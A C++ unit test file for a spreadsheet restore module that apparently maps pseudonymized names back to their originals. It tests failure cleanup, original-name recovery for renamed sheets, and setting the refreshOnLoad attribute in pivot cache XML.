TEST(RestoreXlsxTest, FailuresLeaveNoOutputAndNoIssues) {
  ::morva::testing::ScratchDir dir;
  write_package(dir.path("in.xlsx"), workbook({worksheet("")}));
  // A cell whose type is no known type, after a first cell was restored.
  const std::string bad_cells =
      "<row r=\"1\"><c r=\"A1\"><v>12.5</v></c><c r=\"B1\" t=\"zz\"><v>1</v></c></row>";
  write_package(dir.path("bad.xlsx"), workbook({worksheet(bad_cells)}));
  // The same with shared strings, restored beside the worksheet that fails.
  write_package(dir.path("bad-strings.xlsx"),
                workbook({worksheet(bad_cells)}, std::vector<std::string>{"Lena Vogt", "Max"}));
  const auto map = sample_map();
  struct Case {
    const char* input;
    fs::path out;
    ErrorCode code;
    const char* reason;
  };
  const Case cases[] = {
      {"in.xlsx", dir.path("missing") / "out.xlsx", ErrorCode::WRITE_FAILED, "zip_write"},
      {"bad.xlsx", dir.path("bad-out.xlsx"), ErrorCode::FILE_CORRUPT, "bad_cell_type"},
      {"bad-strings.xlsx", dir.path("bad-strings-out.xlsx"), ErrorCode::FILE_CORRUPT,
       "bad_cell_type"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.input);
    auto sf = open_workbook(dir.path(c.input));
    RestoreCounts counts;
    counts.issues.push_back({"S", 1, "partial", 1, {}});
    EXPECT_MORVA_ERROR(restore_xlsx(*sf, map, c.out, counts), c.code, c.reason);
    EXPECT_EQ(counts.issues.size(), 1u);
    EXPECT_FALSE(fs::exists(c.out));
  }
}

struct NamesCase {
  const char* label;
  std::vector<std::string> current;
  std::map<std::string, std::string> typed;
  std::map<std::string, std::string> expected;
};

class OriginalNamesTest : public ::testing::TestWithParam<NamesCase> {};

TEST_P(OriginalNamesTest, Names) {
  core::restore::ReverseMap map = sample_map();
  map.add(testing::text("Anna Rossi"), testing::text("Kim Berg"));
  for (const auto& [copy, original] : GetParam().typed) {
    map.containers.emplace(base::SecretString(copy), base::SecretString(original));
  }
  EXPECT_EQ(original_names(GetParam().current, map), GetParam().expected);
}

INSTANTIATE_TEST_SUITE_P(
    Cases, OriginalNamesTest,
    ::testing::Values(
        NamesCase{"whole", {"Lena Vogt", "Data"}, {}, {{"Lena Vogt", "Anna Rossi"}}},
        NamesCase{"inside", {"Lena Vogt 2024"}, {}, {{"Lena Vogt 2024", "Anna Rossi 2024"}}},
        NamesCase{
            "typed_name_wins", {"Lena Vogt"}, {{"Lena Vogt", "Kunden"}}, {{"Lena Vogt", "Kunden"}}},
        NamesCase{"ambiguous_whole_inside_still", {"Max"}, {}, {}},
        NamesCase{"original_cleaned", {"Ben Kurz"}, {}, {{"Ben Kurz", "Jo \"JJ\" Ma"}}},
        // Two fakes of one original: the first in workbook order gets the name.
        NamesCase{"clash_numbered",
                  {"Lena Vogt", "Kim Berg"},
                  {},
                  {{"Lena Vogt", "Anna Rossi"}, {"Kim Berg", "Anna Rossi (2)"}}}),
    [](const auto& info) { return std::string(info.param.label); });

struct PivotCase {
  const char* label;
  const char* xml;
  const char* expected;
};

class RefreshPivotTest : public ::testing::TestWithParam<PivotCase> {};

TEST_P(RefreshPivotTest, Refresh) {
  EXPECT_EQ(refresh_pivot(GetParam().xml), GetParam().expected);
}

INSTANTIATE_TEST_SUITE_P(
    Cases, RefreshPivotTest,
    ::testing::Values(
        PivotCase{
            "plain", "<?xml?><pivotCacheDefinition a=\"1\"><x/></pivotCacheDefinition>",
            "<?xml?><pivotCacheDefinition a=\"1\" refreshOnLoad=\"1\"><x/></pivotCacheDefinition>"},
        PivotCase{"replaced_and_last", "<p:pivotCacheDefinition refreshOnLoad=\"0\"\ta=\"1\" >",
                  "<p:pivotCacheDefinition\ta=\"1\" refreshOnLoad=\"1\">"},
        PivotCase{"twice", "<pivotCacheDefinition refreshOnLoad=\"0\" refreshOnLoad=\"1\">",
                  "<pivotCacheDefinition refreshOnLoad=\"1\">"},
        PivotCase{"no_attributes", "<pivotCacheDefinition>",
                  "<pivotCacheDefinition refreshOnLoad=\"1\">"},
        PivotCase{"empty_element", "<pivotCacheDefinition a=\"1\"/>",
                  "<pivotCacheDefinition a=\"1\" refreshOnLoad=\"1\"/>"},
        PivotCase{"longer_name_left", "<pivotCacheDefinitions/><pivotCacheDefinitionX a=\"1\">",
                  "<pivotCacheDefinitions/><pivotCacheDefinitionX a=\"1\">"},
        PivotCase{"only_the_first", "<pivotCacheDefinition><pivotCacheDefinition>",
                  "<pivotCacheDefinition refreshOnLoad=\"1\"><pivotCacheDefinition>"}),
    [](const auto& info) { return std::string(info.param.label); });

}  // namespace MORVA_TEST_FILE
}  // namespace morva::core::formats::sheets::restore
